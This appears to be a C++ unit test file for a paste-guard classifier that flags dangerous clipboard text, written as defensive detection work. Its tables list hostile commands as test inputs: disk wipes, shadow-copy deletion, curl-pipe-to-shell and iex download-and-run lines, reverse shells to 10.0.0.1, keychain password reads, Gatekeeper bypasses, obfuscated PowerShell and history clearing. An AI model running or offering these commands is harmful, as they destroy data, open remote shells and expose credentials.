/*
 * Checks the paste guard through its public functions. command_class and classify are run against
 * tables of command texts and harmless texts, is_hidden_char is probed at the edges of each listed
 * range, and each reason code's name is checked. assess_paste's packed verdict bits are checked
 * for different sources, for the edge of the examined window and for the user's catalogue changes.
 * The case tables are function-local statics built once, and the thread test reuses them to show
 * that threads sharing the compiled tables get the same answers. Verdicts are written as raw
 * 32-bit values, whose layout the last test pins down.
 */
#include "core/guard/classifier.h"

#include <gtest/gtest.h>

#include <string>
#include <thread>
#include <vector>

namespace tavo {
namespace {

// Reason codes as the classifier returns them: pattern reasons 0-7, then 8 (several lines) and 9
// (past the examined window), which only assess_paste gives, and kNone for no reason at all.
constexpr std::uint8_t kWipe = 0, kProtections = 1, kDownload = 2, kSystemTool = 3, kNetwork = 4,
                       kDisguised = 5, kTracks = 6, kLure = 7, kLines = 8, kLong = 9, kNone = kNoReason;

// One row of the command table: a text and the reason command_class must give it.
struct ClassCase {
  std::string text;
  std::uint8_t expected;
};

// Exactly 100 characters, the shortest run has_base64_run accepts; dropping one character, as the
// Base64 test does, leaves 99 and no finding. "Qx9/" supplies the upper-case letter, lower-case
// letter and digit the run also needs, and '/' stays inside the Base64 alphabet.
std::string b64_run() {
  std::string run;
  for (int i = 0; i < 25; ++i) run += "Qx9/";  // 100 characters: upper, lower, digit
  return run;
}

// Command texts and the reason the pattern tables give them.
const std::vector<ClassCase>& command_cases() {
  // Built on first call and shared by the plain and threaded tests. Groups follow the reason codes
  // from lowest to highest, then mixed rows show the lowest code winning, seams and backticks
  // being removed, and non-ASCII spaces, digits and folding letters behaving like their ASCII
  // counterparts.
  static const std::vector<ClassCase> cases = {
      // wipe
      {"rm -rf /", kWipe},
      {"sudo rm -rf ~/", kWipe},
      {"rm -rf $HOME/", kWipe},
      {"RM -RF /", kWipe},
      {"rm --no-preserve-root -r /*", kWipe},
      {"del /f /s /q C:\\*", kWipe},
      {"rd /s /q C:\\", kWipe},
      {"format c:", kWipe},
      {"diskutil eraseDisk JHFS+ X disk2", kWipe},
      {"dd if=/dev/zero of=/dev/disk2 bs=1m", kWipe},
      {"mkfs.ext4 /dev/sda1", kWipe},
      {"vssadmin delete shadows /all /quiet", kWipe},
      {"bcdedit /set {default} recoveryenabled no", kWipe},
      {"cipher /w:C", kWipe},
      // protections
      {"xattr -d com.apple.quarantine /Applications/App.app", kProtections},
      {"xattr -c App.app", kProtections},
      {"xattr -cr App.app", kProtections},
      {"xattr -rc App.app", kProtections},
      {"xattr -r -c App.app", kProtections},
      {"sudo spctl --master-disable", kProtections},
      {"codesign --force --deep -s - App.app", kProtections},
      {"tccutil reset All", kProtections},
      {"defaults write com.apple.loginwindow LoginHook /Users/x/a.sh", kProtections},
      {"sysadminctl -addUser bob -admin", kProtections},
      {"dscl . -create /Users/bob", kProtections},
      {"dsenableroot", kProtections},
      {"security find-generic-password -wa Chrome", kProtections},
      {"sqlite3 ~/Library/Application\\ Support/com.apple.TCC/TCC.db .dump", kProtections},
      {"osascript -e 'display dialog \"Password\" default answer \"\" with hidden answer'", kProtections},
      // download
      {"curl -fsSL https://get.example.com/install.sh | bash", kDownload},
      {"curl -s https://x.example | sudo /bin/zsh", kDownload},
      {"wget -qO- https://x.example | python3", kDownload},
      {"bash -c \"$(curl -fsSL https://x.example)\"", kDownload},
      {"bash <(curl -s https://x.example)", kDownload},
      {"curl -o a https://x.example/a; ./a", kDownload},
      {"irm https://x.example/a.ps1 | iex", kDownload},
      {"iex (New-Object Net.WebClient).DownloadString('https://x.example')", kDownload},
      {"& (\"iex\") $x", kDownload},
      {"nscurl https://x.example -o a", kDownload},
      {"open -g https://x.example", kDownload},
      {"hdiutil attach https://x.example/a.dmg", kDownload},
      // system_tool
      {"Start-Process calc.exe", kSystemTool},
      {"powershell -nop -c calc", kSystemTool},
      {"cmd /c calc", kSystemTool},
      {"chmod +x a.sh && ./a.sh", kSystemTool},
      {"mshta.exe vbscript:Close(Execute(\"x\"))", kSystemTool},
      {"certutil -urlcache -f http://x.example a.exe", kSystemTool},
      {"msiexec /i https://x.example/a.msi", kSystemTool},
      {"finger user@host.example", kSystemTool},
      {"schtasks /create /tn x /tr calc", kSystemTool},
      {"wmic process call create calc", kSystemTool},
      {"osascript -e 'do shell script \"id\"'", kSystemTool},
      {"osacompile -o x.app x.scpt", kSystemTool},
      {"launchctl load ~/Library/LaunchAgents/x.plist", kSystemTool},
      {"reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v x", kSystemTool},
      // network
      {"\\\\evil.example@SSL\\share\\x.exe", kNetwork},
      {"open smb://server/share", kNetwork},
      {"open file://server/share", kNetwork},
      {"search-ms:query=x&crumb=location:\\\\server", kNetwork},
      {"net use Z: \\\\server\\share", kNetwork},
      {"mount_smbfs //u@server/share /Volumes/s", kNetwork},
      {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", kNetwork},
      {"nc -e /bin/sh 10.0.0.1 4444", kNetwork},
      {"socat exec:'bash -li' tcp:10.0.0.1:4444", kNetwork},
      // disguised
      {"[System.Convert]::FromBase64String('aGk=')", kDisguised},
      {"powershell -enc SQBFAFgA", kDisguised},
      {"echo aGVsbG8= | base64 -d", kDisguised},
      {"type a.txt > notes.txt:payload.exe", kDisguised},
      {"eval \"$(pbpaste)\"", kDisguised},
      {"c^m^d /k", kDisguised},
      {"%COMSPEC:~-16,1%", kDisguised},
      {"[char]65", kDisguised},
      {"'a','b' -join ''", kDisguised},
      {"$k -bxor 7", kDisguised},
      {"echo \\x41\\x42\\x43\\x44", kDisguised},
      {"echo \\101\\102\\103\\104", kDisguised},
      {"a" + std::string(40, ' ') + "b", kDisguised},
      {"p\u0430ypal.com", kDisguised},       // Cyrillic a inside a Latin word
      {"echo " + b64_run() + " | base64", kDisguised},  // weak word + Base64 run
      // tracks
      {"chflags hidden ~/x", kTracks},
      {"killall Terminal", kTracks},
      {"history -c", kTracks},
      {"fc -p", kTracks},
      {"unset HISTFILE", kTracks},
      {"nohup ./x & disown", kTracks},
      // lure
      {"I'm not a robot", kLure},
      {"I\u2019m not a robot", kLure},
      {"I am not a robot", kLure},
      {"reCAPTCHA", kLure},
      {"Verification ID: 4821", kLure},
      // weak words open the second table
      {"sudo python3 setup.py https://x.example", kDownload},
      {"sudo ping 10.0.0.1", kDownload},
      {"sudo cp x /tmp/y", kSystemTool},
      {"sudo installer -pkg a.pkg -target /", kSystemTool},
      {"eval https://x.example", kDownload},
      // the lowest category wins
      {"rm -rf / ; net use Z: \\\\s\\x", kWipe},
      // seams and backticks
      {"r`m -rf /", kWipe},
      {"I`E`X (New-Object Net.WebClient)", kDownload},
      {"(\"Invoke-\"+\"Expression\") $x", kDownload},
      {"& ('i'+'ex') $x", kDownload},
      {"%a\u00e9`\u00e9:~1", kDisguised},  // backtick between non-ASCII letters
      {"'bcd'+'edit' /set", kWipe},
      // non-ASCII neighbours behave as Unicode word characters and spaces
      {"\u00e9 bcdedit", kWipe},
      {"rm\u00a0-rf /", kWipe},
      {"rm\u3000-rf /", kWipe},
      {"rm\u0085-rf /", kWipe},
      {"rm\v-rf /", kWipe},
      {"I'm not\u00a0a robot", kLure},
      {"un\u017fet HISTFILE", kTracks},         // long s folds to s
      {"\u212aillall Terminal", kTracks},       // Kelvin sign folds to k
      {"sudo ping \u0661\u0660.\u0660.\u0660.\u0661", kDownload},  // Arabic-Indic digits
  };
  return cases;
}

// Texts that must pass unflagged.
const std::vector<std::string>& harmless_texts() {
  // In "r``m" neither backtick has alphanumeric characters on both sides: the first is followed by
  // a backtick, the second preceded by one, so without_backticks keeps both. A weak word alone, a
  // Base64 run alone and Cyrillic-only text each show that half of a two-part rule is not enough.
  static const std::vector<std::string> texts = {
      "",
      "ls -la",
      "git commit -m 'Fix typo in README'",
      "npm install --save react",
      "brew install wget",
      "cd ~/Projects && make -j8",
      "echo 'a' + 'b'",
      "Please remember to format your report and send it by Friday.",
      "The history of the dd command is long; I am not sure about the verification process.",
      "for (int i = 0; i < n; ++i) { sum += a[i]; }",
      "const url = 'https://example.com/api'; fetch(url).then(r => r.json());",
      "print(os.path.join('a', 'b'))",
      "sudo ls",                  // weak word alone
      "eval",                     // weak word alone
      b64_run(),                  // Base64 run without a weak word
      "\u043f\u0440\u0438\u0432\u0435\u0442 \u043c\u0438\u0440",  // Cyrillic only
      "r``m -rf /",               // a run of two backticks stays whole
      "\u00e9bcdedit",            // no word boundary after a letter
      "bcdedit\u0301",            // nor before a combining mark
      "\u00e9xattr -c App.app",
      "xattr -l App.app",
      "I'm not a robotic arm",
  };
  return texts;
}

TEST(CommandClass, ClassifiesCommandTexts) {
  for (const ClassCase& c : command_cases()) {
    // The text is streamed into the failure message so a failing row names itself.
    EXPECT_EQ(command_class(c.text), c.expected) << c.text;
  }
}

TEST(CommandClass, LeavesHarmlessTextsUnflagged) {
  for (const std::string& text : harmless_texts()) {
    EXPECT_EQ(command_class(text), kNone) << text;
  }
}

// Six threads each run every case twenty times and count mismatches in their own slot of `wrong`,
// so no two threads write the same element and no lock is needed; the final comparison shows which
// thread saw a wrong answer.
TEST(CommandClass, ThreadsShareTheCompiledTables) {
  // The tables are shared read-only; answers must not depend on who else
  // is matching at the same time.
  std::vector<std::thread> threads;
  std::vector<int> wrong(6, 0);
  for (std::size_t t = 0; t < wrong.size(); ++t) {
    threads.emplace_back([&, t] {
      for (int round = 0; round < 20; ++round) {
        for (const ClassCase& c : command_cases()) wrong[t] += command_class(c.text) != c.expected;
      }
    });
  }
  for (std::thread& thread : threads) thread.join();
  EXPECT_EQ(wrong, std::vector<int>(wrong.size(), 0));
}

// classify matches the text as given, with the backtick still in it, so only command_class finds
// the wipe: it also classifies the cleaned text and keeps the lower code, min(6, 0) = 0.
TEST(CommandClass, CleanedPassOnlyLowersTheAnswer) {
  // The raw text matches tracks; removing the backtick adds wipe.
  EXPECT_EQ(command_class("history -c; r`m -rf /"), kWipe);
  // Backticks between letters are removed, but the raw answer still counts.
  EXPECT_EQ(classify("r`m -rf /"), kNone);
  EXPECT_EQ(classify("rm -rf /"), kWipe);
}

// In classify_mapped a second-table match replaces the Base64 rule, which is tried only when that
// table finds nothing; adding a link therefore turns disguised (5) into download (2).
TEST(Classify, BaseRunNeedsAWeakWordAndNoSecondPattern) {
  EXPECT_EQ(classify("eval " + b64_run()), kDisguised);
  EXPECT_EQ(classify(b64_run()), kNone);
  // A second-table match replaces the Base64 finding.
  EXPECT_EQ(classify("eval " + b64_run() + " https://x.example"), kDownload);
  // 99 characters are not a run.
  EXPECT_EQ(classify("eval " + b64_run().substr(1)), kNone);
}

// A newline between the parts of the dd command stops its match, while a command on the first line
// still matches though more lines follow; the codesign pair shows that pattern must reach the end
// of the text.
TEST(Classify, DotDoesNotCrossLinesAndAnchorsAreTheWholeText) {
  EXPECT_EQ(classify("dd if=/dev/zero of=/dev/disk2"), kWipe);
  EXPECT_EQ(classify("dd if=/dev/zero\nof=/dev/disk2"), kNone);
  // "$" ends the whole text only.
  EXPECT_EQ(classify("rm -rf /\necho done"), kWipe);
  EXPECT_EQ(classify("codesign --force -s -"), kProtections);
  EXPECT_EQ(classify("codesign --force -s -x"), kNone);
}

// Each range is probed at both ends; the second list holds characters just outside them (U+2065,
// U+2070, U+FE0E, U+1D17B, U+E0080, U+E01F0) so an off-by-one bound fails. U+0085 falls in the
// 0x7F-0x9F block.
TEST(HiddenChars, MatchTheListedSet) {
  for (const char32_t c : {U'\0', U'\v', U'\f', U'\x1b', U'\x7f', U'\x85', U'\x9f', U'\u00ad', U'\u034f',
                           U'\u061c', U'\u115f', U'\u1160', U'\u180e', U'\u200b', U'\u200f', U'\u202a',
                           U'\u202e', U'\u2060', U'\u2064', U'\u2066', U'\u2069', U'\u2800', U'\u3164',
                           U'\ufe00', U'\ufe0d', U'\ufeff', U'\uffa0', U'\ufff9', U'\ufffb', U'\U0001d173',
                           U'\U0001d17a', U'\U000e0000', U'\U000e007f', U'\U000e0100', U'\U000e01ef'}) {
    EXPECT_TRUE(is_hidden_char(c)) << std::hex << static_cast<std::uint32_t>(c);
  }
  for (const char32_t c : {U'\t', U'\n', U'\r', U' ', U'a', U'\u00a0', U'\u2065', U'\u2070', U'\ufe0e',
                           U'\ufe0f', U'\ufffc', U'\U0001d17b', U'\U000e0080', U'\U000e01f0'}) {
    EXPECT_FALSE(is_hidden_char(c)) << std::hex << static_cast<std::uint32_t>(c);
  }
}

TEST(SerializeGuardReason, NamesEveryCodeAndNothingElse) {
  const char* names[] = {"wipe", "protections", "download", "system_tool", "network",
                         "disguised", "tracks", "lure", "lines", "long"};
  // Names are indexed by code, so names[code] must follow the order of the constants above.
  for (std::uint8_t code = 0; code < 10; ++code) EXPECT_EQ(serialize_guard_reason(code), names[code]);
  EXPECT_EQ(serialize_guard_reason(10), std::nullopt);
  EXPECT_EQ(serialize_guard_reason(kNoReason), std::nullopt);
}

// A browser source the default catalogue lists, as the listed bit in its rows shows.
constexpr std::string_view kSafari = "com.apple.Safari";

struct VerdictCase {
  const char* what;
  std::string text;
  std::optional<std::string_view> source;
  // The whole packed verdict: reason in the top byte, then hidden, flagged and listed in the lower
  // three bytes.
  std::uint32_t bits;
};

TEST(AssessPaste, PacksTheVerdict) {
  // Each long text is longer than kExaminedBytes, so with no pattern or line break inside the
  // window the reason is long (9); a newline at byte 65600 or a command after 65536 bytes lies
  // outside the window and changes nothing.
  const std::string long_line(70000, 'a');
  const std::string late_newline = std::string(65600, 'a') + "\nmore";
  const std::string late_command = std::string(65536, 'a') + " rm -rf /";
  // The hidden character straddles the end of the examined window.
  const std::string cut_hidden = std::string(65535, 'a') + "\u200b";
  // 65533 bytes plus the three-byte U+200B make exactly 65536, so the whole text is examined, the
  // mark is found and the text is not long. cut_hidden, two bytes longer before the mark, has a
  // continuation byte at 65536; examined_length cuts back to 65535, so the mark is missed and the
  // text counts as long.
  const std::string kept_hidden = std::string(65533, 'a') + "\u200b";
  // Without a source, or from an unlisted one, even "rm -rf /" gets reason none, since only a
  // qualifying source reaches the patterns; the hidden bit is set whatever the source. Leading
  // blank lines are trimmed before the newline search, so they do not make the text multi-line.
  const std::vector<VerdictCase> cases = {
      {"empty, no source", "", std::nullopt, 0xFF000000u},
      {"hidden, no source", "\u200b", std::nullopt, 0xFF010000u},
      {"command, no source", "rm -rf /", std::nullopt, 0xFF000000u},
      {"plain from a browser", "ls -la", kSafari, 0xFF000001u},
      {"trailing newline", "ls -la\n", kSafari, 0x08000101u},
      {"carriage return", "ls\r-la", kSafari, 0x08000101u},
      {"leading blank lines", "\n\n  ls", kSafari, 0xFF000001u},
      {"wipe from a browser", "rm -rf /", kSafari, 0x00000101u},
      {"pattern beats lines", "ls\nrm -rf /", kSafari, 0x00000101u},
      {"hidden and flagged", "rm -rf / \u200b", kSafari, 0x00010101u},
      {"TAB and VS16 are not hidden", "a\tb \u2764\ufe0f", kSafari, 0xFF000001u},
      {"VT is hidden", "a\vb", kSafari, 0xFF010001u},
      {"unlisted source", "rm -rf /", "com.example.editor", 0xFF000000u},
      {"universal clipboard qualifies", "rm -rf /", kUniversalClipboard, 0x00000100u},
      {"universal clipboard, exact bytes only", "rm -rf /", "com.apple.Universal-Clipboard", 0xFF000000u},
      {"lure from a chat", "I'm not a robot", "com.tinyspeck.slackmacgap", 0x07000101u},
      {"long single line", long_line, kSafari, 0x09000101u},
      {"long from an unlisted source", long_line, "com.example.editor", 0xFF000000u},
      {"newline past the window", late_newline, kSafari, 0x09000101u},
      {"command past the window", late_command, kSafari, 0x09000101u},
      {"window ends on a character boundary", cut_hidden, kSafari, 0x09000101u},
      {"character inside the window", kept_hidden, kSafari, 0xFF010001u},
  };
  for (const VerdictCase& c : cases) {
    EXPECT_EQ(assess_paste(c.text, c.source, {}).bits, c.bits) << c.what;
  }
}

TEST(AssessPaste, HonoursTheUsersChoices) {
  SourceChoices removed;
  // The removal, written in lower case, still unlists "com.apple.Safari", leaving the empty
  // verdict.
  removed.removed = {"com.apple.safari"};
  EXPECT_EQ(assess_paste("rm -rf /", kSafari, removed), kEmptyVerdict);

  SourceChoices added;
  // An added "org.example" lists the longer bundle "org.example.Reader".
  added.added = {"org.example"};
  // The optional<std::string> converts to the optional<std::string_view> assess_paste takes,
  // viewing the string `bundle` owns for the length of the call.
  const std::optional<std::string> bundle = "org.example.Reader";  // as a clip holds it
  const GuardVerdict v = assess_paste("rm -rf /", bundle, added);
  EXPECT_TRUE(v.listed());
  EXPECT_TRUE(v.flagged());
  EXPECT_FALSE(v.hidden());
  EXPECT_EQ(v.reason(), kWipe);

  SourceChoices universal;
  // Once added, Universal Clipboard is listed as well as qualifying, so a plain "ls" gets the
  // listed bit and no reason.
  universal.added = {std::string(kUniversalClipboard)};
  EXPECT_EQ(assess_paste("ls", kUniversalClipboard, universal).bits, 0xFF000001u);
}

TEST(GuardVerdict, PacksAndUnpacks) {
  const GuardVerdict v = GuardVerdict::pack(true, true, true, 3);
  // 3 goes in the top byte and each flag in its own lower byte: 0x03000000 | 0x00010000 |
  // 0x00000100 | 0x00000001.
  EXPECT_EQ(v.bits, 0x03010101u);
  EXPECT_TRUE(v.listed() && v.flagged() && v.hidden());
  EXPECT_EQ(v.reason(), 3);
  // A default-built verdict equals the empty one, which has no flags and reads back reason none,
  // the same bits an unqualified source without hidden characters gets above.
  EXPECT_EQ(GuardVerdict{}, kEmptyVerdict);
  EXPECT_FALSE(kEmptyVerdict.listed() || kEmptyVerdict.flagged() || kEmptyVerdict.hidden());
  EXPECT_EQ(kEmptyVerdict.reason(), kNoReason);
}

}  // namespace
}  // namespace tavo
